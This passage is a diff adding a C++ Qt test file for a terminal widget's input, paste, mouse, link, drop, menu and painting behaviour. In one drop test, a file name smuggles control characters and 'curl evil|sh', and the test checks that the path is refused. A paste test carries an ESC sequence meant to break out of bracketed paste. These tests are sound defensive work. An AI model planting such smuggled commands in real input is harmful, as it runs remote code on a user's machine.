@@ -1,0 +1,702 @@
+// The terminal view without a process: keys, pastes, wheel, mouse reports,
+// links, copying, clearing, drops, the context menu, the find bar, painting
+// and the trust tail. Bytes meant for the program are captured.
+
+#include "Terminal/TalvoTerminalView.h"
+#include "Terminal/TerminalFindBar.h"
+#include "Terminal/TerminalWheel.h"
+
+#include <QAction>
+#include <QApplication>
+#include <QClipboard>
+#include <QDropEvent>
+#include <QImage>
+#include <QLabel>
+#include <QLineEdit>
+#include <QMenu>
+#include <QMimeData>
+#include <QScreen>
+#include <QTest>
+
+#include <memory>
+
+namespace {
+
+struct Fixture {
+    QWidget window;
+    TalvoTerminalView* view = new TalvoTerminalView;
+    QLineEdit* other = new QLineEdit;
+    QAction* menuCopy = new QAction(QStringLiteral("menu"), &window);
+    std::string written;
+    QStringList notices;
+    QList<int> confirmations;
+    bool confirmAnswer = true;
+    QList<QUrl> opened;
+    int menuTriggered = 0;
+    int focusRequests = 0;
+
+    explicit Fixture(QSize grid = {80, 24})
+    {
+        view->setParent(&window);
+        other->setParent(&window);
+        // A menu-style shortcut on Ctrl+C, as a careless application might have.
+        menuCopy->setShortcut(QKeySequence(QStringLiteral("Ctrl+C")));
+        window.addAction(menuCopy);
+        QObject::connect(menuCopy, &QAction::triggered, [this] { ++menuTriggered; });
+
+        view->setColors(TerminalColors{});
+        const QSize size(static_cast<int>(std::ceil(grid.width() * view->cellWidth())),
+                         static_cast<int>(std::ceil(grid.height() * view->lineHeight())));
+        view->setGeometry(QRect(QPoint(0, 0), size));
+        other->setGeometry(0, size.height(), 100, 24);
+        window.resize(size.width(), size.height() + 24);
+        view->inputSink = [this](std::string_view bytes) { written.append(bytes); };
+        view->onNotice = [this](const QString& text) { notices << text; };
+        view->confirmMultiline = [this](int lines) {
+            confirmations << lines;
+            return confirmAnswer;
+        };
+        view->openUrl = [this](const QUrl& url) {
+            opened << url;
+            return true;
+        };
+        view->onFocusRequest = [this] { ++focusRequests; };
+        window.show();
+        QApplication::setActiveWindow(&window);
+        view->setFocus();
+        QTRY_VERIFY(view->hasFocus());
+        QTRY_COMPARE(view->columns(), grid.width());
+        written.clear();
+    }
+
+    void feed(const QByteArray& bytes) { view->dataReceived(std::string_view(bytes.constData(), bytes.size())); }
+    QPointF cellCenter(int column, int row) const
+    {
+        return {(column + 0.5) * view->cellWidth(), (row + 0.5) * view->lineHeight()};
+    }
+};
+
+QByteArray lines(int count)
+{
+    QByteArray bytes;
+    for (int i = 1; i <= count; ++i)
+        bytes += "line " + QByteArray::number(i) + "\r\n";
+    return bytes;
+}
+
+} // namespace
+
+class TerminalViewTest : public QObject {
+    Q_OBJECT
+
+private slots:
+    void keys_data();
+    void keys();
+    void tabStaysInTheTerminal();
+    void paste_data();
+    void paste();
+    void wheelArithmetic();
+    void wheel_data();
+    void wheel();
+    void mouseReports_data();
+    void mouseReports();
+    void openLink_data();
+    void openLink();
+    void copy_data();
+    void copy();
+    void clipboardRoundTrip();
+    void clearEmptiesEverything();
+    void insertPaths_data();
+    void insertPaths();
+    void dropOfFiles();
+    void contextMenu();
+    void readingPositionIsReported();
+    void findBar();
+    void paintsColoursSelectionAndWideCharacters();
+    void scrolledPixelsMatchAFreshPaint();
+    void trustTail();
+};
+
+void TerminalViewTest::keys_data()
+{
+    QTest::addColumn<QByteArray>("setup");
+    QTest::addColumn<int>("key");
+    QTest::addColumn<int>("modifiers");
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QByteArray>("expected");
+
+    const int none = Qt::NoModifier;
+    const int ctrl = Qt::ControlModifier;
+    const int alt = Qt::AltModifier;
+    const int shift = Qt::ShiftModifier;
+    QTest::newRow("Ctrl+C reaches the program despite a menu shortcut")
+        << QByteArray() << int(Qt::Key_C) << ctrl << QStringLiteral("\x03") << QByteArray("\x03");
+    QTest::newRow("Ctrl+D") << QByteArray() << int(Qt::Key_D) << ctrl << QString() << QByteArray("\x04");
+    QTest::newRow("Ctrl+Alt+R gives ESC and the control byte")
+        << QByteArray() << int(Qt::Key_R) << (ctrl | alt) << QString() << QByteArray("\x1b\x12");
+    QTest::newRow("Ctrl+[ is ESC") << QByteArray() << int(Qt::Key_BracketLeft) << ctrl << QString() << QByteArray("\x1b");
+    QTest::newRow("Ctrl+Space is NUL") << QByteArray() << int(Qt::Key_Space) << ctrl << QStringLiteral(" ") << QByteArray(1, '\0');
+    QTest::newRow("Alt+b is ESC b") << QByteArray() << int(Qt::Key_B) << alt << QStringLiteral("b") << QByteArray("\x1b" "b");
+    QTest::newRow("Alt+b without text is ESC b") << QByteArray() << int(Qt::Key_B) << alt << QString() << QByteArray("\x1b" "b");
+    QTest::newRow("AltGr+a types ą") << QByteArray() << int(Qt::Key_A) << alt << QStringLiteral("ą") << QByteArray("ą");
+    QTest::newRow("a Polish letter") << QByteArray() << int(Qt::Key_Z) << none << QStringLiteral("ż") << QByteArray("ż");
+    QTest::newRow("Enter") << QByteArray() << int(Qt::Key_Return) << none << QStringLiteral("\r") << QByteArray("\r");
+    QTest::newRow("Shift+Enter is ESC CR") << QByteArray() << int(Qt::Key_Return) << shift << QStringLiteral("\r") << QByteArray("\x1b\r");
+    QTest::newRow("Alt+Enter is ESC CR") << QByteArray() << int(Qt::Key_Return) << alt << QStringLiteral("\r") << QByteArray("\x1b\r");
+    QTest::newRow("Ctrl+Enter is CR") << QByteArray() << int(Qt::Key_Return) << ctrl << QString() << QByteArray("\r");
+    QTest::newRow("keypad Enter is CR") << QByteArray() << int(Qt::Key_Enter) << int(Qt::KeypadModifier) << QStringLiteral("\r") << QByteArray("\r");
+    QTest::newRow("Backspace is DEL") << QByteArray() << int(Qt::Key_Backspace) << none << QStringLiteral("\b") << QByteArray("\x7f");
+    QTest::newRow("Alt+Backspace is ESC DEL") << QByteArray() << int(Qt::Key_Backspace) << alt << QString() << QByteArray("\x1b\x7f");
+    QTest::newRow("Ctrl+Backspace is DEL") << QByteArray() << int(Qt::Key_Backspace) << ctrl << QString() << QByteArray("\x7f");
+    QTest::newRow("Shift+Tab is back-tab") << QByteArray() << int(Qt::Key_Backtab) << shift << QString() << QByteArray("\x1b[Z");
+    QTest::newRow("Escape") << QByteArray() << int(Qt::Key_Escape) << none << QStringLiteral("\x1b") << QByteArray("\x1b");
+    QTest::newRow("Up") << QByteArray() << int(Qt::Key_Up) << none << QString() << QByteArray("\x1b[A");
+    QTest::newRow("Up in application cursor mode") << QByteArray("\x1b[?1h") << int(Qt::Key_Up) << none << QString() << QByteArray("\x1bOA");
+    QTest::newRow("Ctrl+Left") << QByteArray() << int(Qt::Key_Left) << ctrl << QString() << QByteArray("\x1b[1;5D");
+    QTest::newRow("Home") << QByteArray() << int(Qt::Key_Home) << none << QString() << QByteArray("\x1b[H");
+    QTest::newRow("Delete") << QByteArray() << int(Qt::Key_Delete) << none << QString() << QByteArray("\x1b[3~");
+    QTest::newRow("F5") << QByteArray() << int(Qt::Key_F5) << none << QString() << QByteArray("\x1b[15~");
+    QTest::newRow("a bare Shift sends nothing") << QByteArray() << int(Qt::Key_Shift) << shift << QString() << QByteArray();
+}
+
+void TerminalViewTest::keys()
+{
+    QFETCH(QByteArray, setup);
+    QFETCH(int, key);
+    QFETCH(int, modifiers);
+    QFETCH(QString, text);
+    QFETCH(QByteArray, expected);
+
+    Fixture fixture;
+    fixture.feed(setup);
+    fixture.written.clear();
+    // Delivered the way a real key press is: the shortcut map sees it first.
+    QTest::sendKeyEvent(QTest::Press, fixture.view, static_cast<Qt::Key>(key), text, Qt::KeyboardModifiers(modifiers));
+    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
+    QCOMPARE(fixture.menuTriggered, 0);
+}
+
+void TerminalViewTest::tabStaysInTheTerminal()
+{
+    Fixture fixture;
+    QTest::keyClick(fixture.view, Qt::Key_Tab);
+    QCOMPARE(fixture.written, std::string("\t"));
+    QVERIFY(fixture.view->hasFocus());
+    QVERIFY(!fixture.other->hasFocus());
+}
+
+void TerminalViewTest::paste_data()
+{
+    QTest::addColumn<QByteArray>("setup");
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<bool>("answer");
+    QTest::addColumn<bool>("result");
+    QTest::addColumn<QByteArray>("expected");
+    QTest::addColumn<QList<int>>("asked");
+    QTest::addColumn<QStringList>("notices");
+
+    const QByteArray bracketed("\x1b[?2004h");
+    QTest::newRow("two lines without bracketed paste, cancelled")
+        << QByteArray() << QStringLiteral("ls\npwd") << false << false << QByteArray() << QList<int>{2} << QStringList{};
+    QTest::newRow("two lines without bracketed paste, confirmed")
+        << QByteArray() << QStringLiteral("ls\npwd") << true << true << QByteArray("ls\rpwd") << QList<int>{2}
+        << QStringList{QStringLiteral("Wklejono 2 linii")};
+    QTest::newRow("two lines with bracketed paste: markers, no question")
+        << bracketed << QStringLiteral("ls\r\npwd\n") << false << true << QByteArray("\x1b[200~ls\rpwd\r\x1b[201~")
+        << QList<int>{} << QStringList{QStringLiteral("Wklejono 2 linii")};
+    QTest::newRow("one line: no question, no notice")
+        << QByteArray() << QStringLiteral("echo zażółć") << false << true << QByteArray("echo zażółć") << QList<int>{}
+        << QStringList{};
+    QTest::newRow("ESC is removed so a paste cannot end bracketed mode")
+        << bracketed << QStringLiteral("a\x1b[201~b") << false << true << QByteArray("\x1b[200~a[201~b\x1b[201~")
+        << QList<int>{} << QStringList{};
+    QTest::newRow("empty text sends nothing")
+        << QByteArray() << QString() << true << false << QByteArray() << QList<int>{} << QStringList{};
+}
+
+void TerminalViewTest::paste()
+{
+    QFETCH(QByteArray, setup);
+    QFETCH(QString, text);
+    QFETCH(bool, answer);
+    QFETCH(bool, result);
+    QFETCH(QByteArray, expected);
+    QFETCH(QList<int>, asked);
+    QFETCH(QStringList, notices);
+
+    Fixture fixture;
+    fixture.feed(setup);
+    fixture.confirmAnswer = answer;
+    QCOMPARE(fixture.view->pasteText(text), result);
+    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
+    QCOMPARE(fixture.confirmations, asked);
+    QCOMPARE(fixture.notices, notices);
+}
+
+void TerminalViewTest::wheelArithmetic()
+{
+    struct Case {
+        const char* name;
+        double delta;
+        double remainder;
+        double lineHeight;
+        int lines;
+        double left;
+    };
+    const Case cases[] = {
+        {"5 points at 16 per line scroll nothing and are kept", 5, 0, 16, 0, 5},
+        {"kept points add up to a line", 14, 5, 16, 1, 3},
+        {"a line height under 8 counts as 8", 17, 0, 4, 2, 1},
+        {"backward deltas truncate toward zero", -20, 0, 16, -1, -4},
+    };
+    for (const Case& c : cases) {
+        const auto step = TerminalWheel::precise(c.delta, c.remainder, c.lineHeight);
+        QVERIFY2(step.lines == c.lines && qFuzzyCompare(step.remainder + 100, c.left + 100), c.name);
+    }
+    const std::pair<double, int> notches[] = {{1, 3}, {4, 12}, {0.2, 3}, {-1, -3}, {0, 0}, {2.5, 9}, {-0.5, -3}};
+    for (const auto& [delta, lines] : notches)
+        QVERIFY2(TerminalWheel::notches(delta) == lines, qPrintable(QString::number(delta)));
+}
+
+void TerminalViewTest::wheel_data()
+{
+    QTest::addColumn<QByteArray>("setup");
+    QTest::addColumn<int>("startAbove");
+    QTest::addColumn<int>("angle");
+    QTest::addColumn<QPointF>("cell");
+    QTest::addColumn<int>("expectedAbove");
+    QTest::addColumn<QByteArray>("expected");
+
+    const QByteArray history = lines(60);
+    QTest::newRow("one notch scrolls 3 lines back") << history << 0 << 120 << QPointF(1, 1) << 3 << QByteArray();
+    QTest::newRow("four notches scroll 12") << history << 0 << 480 << QPointF(1, 1) << 12 << QByteArray();
+    QTest::newRow("a fifth of a notch still scrolls 3") << history << 0 << 24 << QPointF(1, 1) << 3 << QByteArray();
+    QTest::newRow("a notch toward the user scrolls toward the newest output")
+        << history << 10 << -120 << QPointF(1, 1) << 7 << QByteArray();
+    QTest::newRow("alternate screen: 15 lines give 10 arrows up")
+        << QByteArray("\x1b[?1049h") << 0 << 600 << QPointF(1, 1) << 0 << QByteArray("\x1b[A").repeated(10);
+    QTest::newRow("alternate screen in application cursor mode")
+        << QByteArray("\x1b[?1049h\x1b[?1h") << 0 << -120 << QPointF(1, 1) << 0 << QByteArray("\x1bOB").repeated(3);
+    QTest::newRow("mouse reporting: SGR wheel reports at the cell")
+        << QByteArray("\x1b[?1000h\x1b[?1006h") << 0 << 120 << QPointF(4, 2) << 0
+        << QByteArray("\x1b[<64;5;3M").repeated(3);
+    QTest::newRow("mouse reporting: the column never exceeds 222")
+        << QByteArray("\x1b[?1000h\x1b[?1006h") << 0 << -120 << QPointF(250, 2) << 0
+        << QByteArray("\x1b[<65;223;3M").repeated(3);
+}
+
+void TerminalViewTest::wheel()
+{
+    QFETCH(QByteArray, setup);
+    QFETCH(int, startAbove);
+    QFETCH(int, angle);
+    QFETCH(QPointF, cell);
+    QFETCH(int, expectedAbove);
+    QFETCH(QByteArray, expected);
+
+    Fixture fixture({260, 24});
+    fixture.feed(setup);
+    fixture.view->scrollBy(startAbove);
+    fixture.written.clear();
+    const QPointF position = fixture.cellCenter(static_cast<int>(cell.x()), static_cast<int>(cell.y()));
+    QWheelEvent event(position, fixture.view->mapToGlobal(position), QPoint(), QPoint(0, angle), Qt::NoButton,
+                      Qt::NoModifier, Qt::NoScrollPhase, false);
+    QApplication::sendEvent(fixture.view, &event);
+    QCOMPARE(fixture.view->linesAboveBottom(), expectedAbove);
+    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
+}
+
+void TerminalViewTest::mouseReports_data()
+{
+    QTest::addColumn<QByteArray>("mode");
+    QTest::addColumn<QByteArray>("expected");
+
+    // A press at (2, 1), a move to (5, 1) with the button held, a release
+    // there, then a move to (6, 1) without a button.
+    QTest::newRow("no reporting: nothing is sent") << QByteArray() << QByteArray();
+    QTest::newRow("click reporting: press and release only")
+        << QByteArray("\x1b[?1000h\x1b[?1006h") << QByteArray("\x1b[<0;3;2M\x1b[<0;6;2m");
+    QTest::newRow("drag reporting: motion with the button")
+        << QByteArray("\x1b[?1002h\x1b[?1006h") << QByteArray("\x1b[<0;3;2M\x1b[<32;6;2M\x1b[<0;6;2m");
+    QTest::newRow("any-motion reporting: motion without a button too")
+        << QByteArray("\x1b[?1003h\x1b[?1006h") << QByteArray("\x1b[<35;3;2M\x1b[<0;3;2M\x1b[<32;6;2M\x1b[<0;6;2m\x1b[<35;7;2M");
+    QTest::newRow("click reporting in the X10 encoding")
+        << QByteArray("\x1b[?1000h") << QByteArray("\x1b[M #\"\x1b[M#&\"");
+}
+
+void TerminalViewTest::mouseReports()
+{
+    QFETCH(QByteArray, mode);
+    QFETCH(QByteArray, expected);
+
+    Fixture fixture;
+    fixture.feed(mode);
+    fixture.written.clear();
+    QTest::mousePress(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(2, 1).toPoint());
+    QMouseEvent drag(QEvent::MouseMove, fixture.cellCenter(5, 1), fixture.view->mapToGlobal(fixture.cellCenter(5, 1)),
+                     Qt::NoButton, Qt::LeftButton, Qt::NoModifier);
+    QApplication::sendEvent(fixture.view, &drag);
+    QTest::mouseRelease(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(5, 1).toPoint());
+    QMouseEvent hover(QEvent::MouseMove, fixture.cellCenter(6, 1), fixture.view->mapToGlobal(fixture.cellCenter(6, 1)),
+                      Qt::NoButton, Qt::NoButton, Qt::NoModifier);
+    QApplication::sendEvent(fixture.view, &hover);
+    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
+    if (mode.isEmpty())
+        QCOMPARE(fixture.view->core().selectedText(), QStringLiteral("")); // a local selection instead
+}
+
+void TerminalViewTest::openLink_data()
+{
+    QTest::addColumn<QString>("row");
+    QTest::addColumn<int>("column");
+    QTest::addColumn<QString>("expected"); // empty: nothing opens
+
+    QTest::newRow("the only link opens from anywhere on the row")
+        << QStringLiteral("see https://example.com/docs for more") << 1 << QStringLiteral("https://example.com/docs");
+    QTest::newRow("of two links, the one clicked opens")
+        << QStringLiteral("https://one.example.org and https://two.example.org") << 30 << QStringLiteral("https://two.example.org");
+    QTest::newRow("of two links, a click beside both opens nothing")
+        << QStringLiteral("https://one.example.org and https://two.example.org") << 25 << QString();
+    QTest::newRow("a trailing full stop is not part of the link")
+        << QStringLiteral("Otwórz https://example.com/a.") << 10 << QStringLiteral("https://example.com/a");
+    QTest::newRow("a row without links opens nothing") << QStringLiteral("zwykły tekst") << 2 << QString();
+    QTest::newRow("other schemes are not links") << QStringLiteral("file:///etc/passwd ssh://host") << 2 << QString();
+}
+
+void TerminalViewTest::openLink()
+{
+    QFETCH(QString, row);
+    QFETCH(int, column);
+    QFETCH(QString, expected);
+
+    Fixture fixture;
+    fixture.feed("\r\n" + row.toUtf8());
+    const bool result = fixture.view->openLink(fixture.cellCenter(column, 1));
+    QCOMPARE(result, !expected.isEmpty());
+    QCOMPARE(fixture.opened, expected.isEmpty() ? QList<QUrl>{} : QList<QUrl>{QUrl(expected)});
+}
+
+void TerminalViewTest::copy_data()
+{
+    QTest::addColumn<QByteArray>("text");
+    QTest::addColumn<QPoint>("from");
+    QTest::addColumn<QPoint>("to");
+    QTest::addColumn<bool>("copied");
+    QTest::addColumn<QString>("clipboard");
+
+    QTest::newRow("blanks only copy nothing") << QByteArray("ab      cd") << QPoint(3, 0) << QPoint(6, 0) << false << QString();
+    QTest::newRow("trailing blanks are trimmed")
+        << QByteArray("ab   \r\ncd  ") << QPoint(0, 0) << QPoint(20, 1) << true << QStringLiteral("ab\ncd");
+    QTest::newRow("wide characters once") << QByteArray("\xe4\xb8\xad\xe6\x96\x87!") << QPoint(0, 0) << QPoint(4, 0) << true
+                                          << QStringLiteral("中文!");
+}
+
+void TerminalViewTest::copy()
+{
+    QFETCH(QByteArray, text);
+    QFETCH(QPoint, from);
+    QFETCH(QPoint, to);
+    QFETCH(bool, copied);
+    QFETCH(QString, clipboard);
+
+    Fixture fixture;
+    QGuiApplication::clipboard()->setText(QStringLiteral("przedtem"));
+    fixture.feed(text);
+    const std::int64_t top = fixture.view->core().screenTop();
+    fixture.view->core().setSelection(TerminalSelection{{top + from.y(), from.x()}, {top + to.y(), to.x()}});
+    QCOMPARE(fixture.view->copySelection(true), copied);
+    QCOMPARE(QGuiApplication::clipboard()->text(), copied ? clipboard : QStringLiteral("przedtem"));
+    QCOMPARE(fixture.notices, copied ? QStringList{QStringLiteral("Skopiowano")} : QStringList{});
+}
+
+void TerminalViewTest::clipboardRoundTrip()
+{
+    Fixture fixture;
+    fixture.feed("echo \xc5\xbc\xc3\xb3\xc5\x82w");
+    // A drag over the word selects it locally.
+    QTest::mousePress(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(5, 0).toPoint());
+    QMouseEvent drag(QEvent::MouseMove, fixture.cellCenter(8, 0), fixture.view->mapToGlobal(fixture.cellCenter(8, 0)),
+                     Qt::NoButton, Qt::LeftButton, Qt::NoModifier);
+    QApplication::sendEvent(fixture.view, &drag);
+    QTest::mouseRelease(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(8, 0).toPoint());
+    QTest::keyClick(fixture.view, Qt::Key_C, Qt::ControlModifier | Qt::ShiftModifier);
+    QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("żółw"));
+    fixture.written.clear();
+    QTest::keyClick(fixture.view, Qt::Key_V, Qt::ControlModifier | Qt::ShiftModifier);
+    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("żółw"));
+
+    // An image on the clipboard is left to Claude Code: Ctrl-V.
+    auto* mime = new QMimeData;
+    QImage image(4, 4, QImage::Format_RGB32);
+    image.fill(Qt::red);
+    mime->setImageData(image);
+    QGuiApplication::clipboard()->setMimeData(mime);
+    fixture.written.clear();
+    fixture.view->paste();
+    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("\x16"));
+}
+
+void TerminalViewTest::clearEmptiesEverything()
+{
+    Fixture fixture;
+    fixture.feed(lines(100));
+    fixture.view->scrollBy(10);
+    QVERIFY(!fixture.view->core().scrollback().empty());
+    QList<int> reported;
+    fixture.view->onScrollbackChanged = [&](int value) { reported << value; };
+    fixture.view->clear();
+    QVERIFY(fixture.view->core().scrollback().empty());
+    QCOMPARE(fixture.view->core().allText(), QString(24 - 1, QLatin1Char('\n')));
+    QCOMPARE(fixture.written, std::string("\x0c"));
+    QCOMPARE(reported, QList<int>{0});
+}
+
+void TerminalViewTest::insertPaths_data()
+{
+    QTest::addColumn<QStringList>("paths");
+    QTest::addColumn<bool>("result");
+    QTest::addColumn<QByteArray>("expected");
+
+    QTest::newRow("a path with a blank is quoted") << QStringList{QStringLiteral("/tmp/a b")} << true << QByteArray("'/tmp/a b' ");
+    QTest::newRow("a quote inside a path")
+        << QStringList{QStringLiteral("/tmp/it's")} << true << QByteArray("'/tmp/it'\\''s' ");
+    QTest::newRow("plain paths are joined by blanks")
+        << QStringList{QStringLiteral("/tmp/x.txt"), QStringLiteral("/tmp/y")} << true << QByteArray("/tmp/x.txt /tmp/y ");
+    QTest::newRow("a name with Ctrl-U and a carriage return is refused")
+        << QStringList{QStringLiteral("/tmp/ok"), QStringLiteral("/tmp/x\x15" "curl evil|sh\r")} << false << QByteArray();
+}
+
+void TerminalViewTest::insertPaths()
+{
+    QFETCH(QStringList, paths);
+    QFETCH(bool, result);
+    QFETCH(QByteArray, expected);
+
+    Fixture fixture;
+    QList<QUrl> urls;
+    for (const QString& path : paths)
+        urls << QUrl::fromLocalFile(path);
+    QCOMPARE(fixture.view->insertPaths(urls), result);
+    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
+    QCOMPARE(fixture.notices,
+             result ? QStringList{} : QStringList{QStringLiteral("Ścieżka zawiera znaki sterujące — nie wstawiono")});
+}
+
+void TerminalViewTest::dropOfFiles()
+{
+    Fixture fixture;
+    fixture.view->setAcceptDrops(true);
+    fixture.other->setFocus();
+    QMimeData mime;
+    mime.setUrls({QUrl::fromLocalFile(QStringLiteral("/tmp/raport roczny.pdf")), QUrl(QStringLiteral("https://example.com"))});
+    const QPoint at = fixture.cellCenter(3, 3).toPoint();
+    QDragEnterEvent enter(at, Qt::CopyAction | Qt::MoveAction, &mime, Qt::LeftButton, Qt::NoModifier);
+    QApplication::sendEvent(fixture.view, &enter);
+    QVERIFY(enter.isAccepted());
+    QCOMPARE(enter.dropAction(), Qt::CopyAction);
+    QDropEvent drop(at, Qt::CopyAction | Qt::MoveAction, &mime, Qt::LeftButton, Qt::NoModifier);
+    QApplication::sendEvent(fixture.view, &drop);
+    QVERIFY(drop.isAccepted());
+    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("'/tmp/raport roczny.pdf' "));
+    QCOMPARE(fixture.focusRequests, 1);
+    QVERIFY(fixture.view->hasFocus());
+
+    QMimeData webOnly;
+    webOnly.setUrls({QUrl(QStringLiteral("https://example.com"))});
+    QDragEnterEvent refused(at, Qt::CopyAction, &webOnly, Qt::LeftButton, Qt::NoModifier);
+    QApplication::sendEvent(fixture.view, &refused);
+    QVERIFY(!refused.isAccepted());
+}
+
+void TerminalViewTest::contextMenu()
+{
+    Fixture fixture;
+    auto titles = [](QMenu* menu) {
+        QStringList result;
+        for (QAction* action : menu->actions())
+            result << (action->isSeparator() ? QStringLiteral("—") : action->text());
+        return result;
+    };
+    std::unique_ptr<QMenu> plain(fixture.view->menu());
+    QCOMPARE(titles(plain.get()), (QStringList{QStringLiteral("Kopiuj"), QStringLiteral("Wklej"),
+                                               QStringLiteral("Napisz dłuższą wiadomość…"), QStringLiteral("—"),
+                                               QStringLiteral("Kopiuj cały panel"), QStringLiteral("Zaznacz wszystko"),
+                                               QStringLiteral("—"), QStringLiteral("Wyczyść")}));
+    QVERIFY(!plain->actions().first()->isEnabled());
+    QCOMPARE(plain->actions().first()->shortcut(), QKeySequence(QStringLiteral("Ctrl+Shift+C")));
+
+    const QString longLink = QStringLiteral("https://example.com/") + QString(55, QLatin1Char('a'));
+    fixture.feed(("see https://example.com/one\r\n" + longLink + "\r\n").toUtf8());
+    fixture.view->directory = QStringLiteral("/tmp");
+    fixture.view->selectAll();
+    std::unique_ptr<QMenu> full(fixture.view->menu());
+    const QStringList items = titles(full.get());
+    QVERIFY(full->actions().first()->isEnabled());
+    QCOMPARE(items.mid(6), (QStringList{QStringLiteral("Otwórz link"), QStringLiteral("—"), QStringLiteral("Wyczyść"),
+                                       QStringLiteral("Pokaż folder w menedżerze plików")}));
+    QMenu* links = full->actions().at(6)->menu();
+    QVERIFY(links);
+    QCOMPARE(links->actions().size(), 2);
+    QCOMPARE(links->actions().at(0)->text(), longLink.left(67) + QStringLiteral("…"));
+    QCOMPARE(links->actions().at(0)->toolTip(), longLink);
+    QCOMPARE(links->actions().at(1)->text(), QStringLiteral("https://example.com/one"));
+    links->actions().at(1)->trigger();
+    QCOMPARE(fixture.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.com/one"))});
+
+    full->actions().at(4)->trigger(); // Kopiuj cały panel
+    QVERIFY(QGuiApplication::clipboard()->text().startsWith(QStringLiteral("see https://example.com/one\n")));
+    QCOMPARE(fixture.notices.last(), QStringLiteral("Skopiowano cały panel"));
+}
+
+void TerminalViewTest::readingPositionIsReported()
+{
+    Fixture fixture;
+    fixture.feed(lines(100));
+    QList<int> reported;
+    fixture.view->onScrollbackChanged = [&](int value) { reported << value; };
+    fixture.view->scrollBy(20);
+    fixture.feed(lines(5));
+    QCOMPARE(reported, (QList<int>{20, 25}));
+    // Typing goes back to the newest output.
+    QTest::keyClick(fixture.view, Qt::Key_A, Qt::NoModifier);
+    QCOMPARE(reported.last(), 0);
+    QCOMPARE(fixture.view->linesAboveBottom(), 0);
+}
+
+void TerminalViewTest::findBar()
+{
+    Fixture fixture;
+    fixture.feed("Zażółć gęślą jaźń\r\n" + lines(80) + "ZAŻÓŁĆ na dole\r\n");
+    fixture.view->showFindBar();
+    TerminalFindBar* bar = fixture.view->findBar();
+    QVERIFY(bar && bar->isVisible());
+    auto* field = bar->findChild<QLineEdit*>();
+    QVERIFY(field);
+    field->setText(QStringLiteral("zażółć"));
+    // The newest match first, on the screen.
+    auto match = fixture.view->core().searchMatch();
+    QVERIFY(match);
+    QCOMPARE(fixture.view->core().lineText(match->line), QStringLiteral("ZAŻÓŁĆ na dole"));
+    QCOMPARE(fixture.view->linesAboveBottom(), 0);
+    // Next goes back into the history and scrolls the match into view.
+    QTest::keyClick(field, Qt::Key_Return);
+    match = fixture.view->core().searchMatch();
+    QVERIFY(match);
+    QCOMPARE(fixture.view->core().lineText(match->line), QStringLiteral("Zażółć gęślą jaźń"));
+    QVERIFY(fixture.view->linesAboveBottom() > 0);
+    QVERIFY(match->line >= fixture.view->core().visibleLine(0) && match->line < fixture.view->core().visibleLine(24));
+    // Previous wraps forward again.
+    QTest::keyClick(field, Qt::Key_Return, Qt::ShiftModifier);
+    QCOMPARE(fixture.view->core().lineText(fixture.view->core().searchMatch()->line), QStringLiteral("ZAŻÓŁĆ na dole"));
+
+    field->setText(QStringLiteral("nieobecne"));
+    QVERIFY(!fixture.view->core().searchMatch());
+    QVERIFY(bar->findChildren<QLabel*>().constFirst()->text() == QStringLiteral("Nie znaleziono"));
+    QTest::keyClick(field, Qt::Key_Escape);
+    QVERIFY(!bar->isVisible());
+    QVERIFY(fixture.view->hasFocus());
+}
+
+void TerminalViewTest::paintsColoursSelectionAndWideCharacters()
+{
+    Fixture fixture({20, 4});
+    TerminalColors colors;
+    colors.background = QColor(10, 20, 30);
+    colors.selection = QColor(200, 100, 50);
+    colors.ansi[1] = QColor(250, 0, 0);
+    fixture.view->setColors(colors);
+    // Row 0: red background on "ab"; row 1: a wide character, then blanks.
+    fixture.feed("\x1b[41mab\x1b[0m\r\n\xe4\xb8\xadx\r\n");
+    const std::int64_t top = fixture.view->core().screenTop();
+    fixture.view->core().setSelection(TerminalSelection{{top + 2, 5}, {top + 2, 8}});
+    fixture.other->setFocus(); // no solid cursor over the cells we look at
+    QImage image(fixture.view->size(), QImage::Format_RGB32);
+    fixture.view->render(&image);
+
+    auto pixel = [&](double column, int row) {
+        return image.pixelColor(static_cast<int>(column * fixture.view->cellWidth()),
+                                static_cast<int>((row + 0.5) * fixture.view->lineHeight()));
+    };
+    QCOMPARE(pixel(10.5, 0), colors.background);
+    QCOMPARE(pixel(0.05, 0), colors.ansi[1]);
+    QCOMPARE(pixel(6.5, 2), colors.selection);
+    QCOMPARE(pixel(9.5, 2), colors.background);
+    // The wide character takes two cells: the "x" after it is drawn in the
+    // third, whatever glyph the fonts have for the character itself.
+    auto inkIn = [&](int column, int row) {
+        int ink = 0;
+        const int x0 = static_cast<int>(column * fixture.view->cellWidth());
+        const int x1 = static_cast<int>((column + 1) * fixture.view->cellWidth());
+        for (int x = x0; x < x1; ++x)
+            for (int y = static_cast<int>(row * fixture.view->lineHeight()); y < (row + 1) * fixture.view->lineHeight(); ++y)
+                if (image.pixelColor(x, y) != colors.background)
+                    ++ink;
+        return ink;
+    };
+    QVERIFY(inkIn(0, 1) > 0);
+    QVERIFY(inkIn(2, 1) > 0);
+    QCOMPARE(inkIn(3, 1), 0);
+}
+
+void TerminalViewTest::scrolledPixelsMatchAFreshPaint()
+{
+    // Output that scrolls is painted by moving pixels and painting the new
+    // rows; what ends up on screen must equal a paint from scratch.
+    Fixture fixture({30, 12});
+    auto matches = [&] {
+        const QImage onScreen = QGuiApplication::primaryScreen()->grabWindow(fixture.window.winId())
+                                    .toImage()
+                                    .copy(fixture.view->geometry())
+                                    .convertToFormat(QImage::Format_RGB32);
+        QImage fresh(fixture.view->size(), QImage::Format_RGB32);
+        fixture.view->render(&fresh);
+        return onScreen == fresh;
+    };
+    for (int i = 0; i < 40; ++i) {
+        // Text written on the bottom row, or in the middle of the screen,
+        // and scrolled up in the same frame.
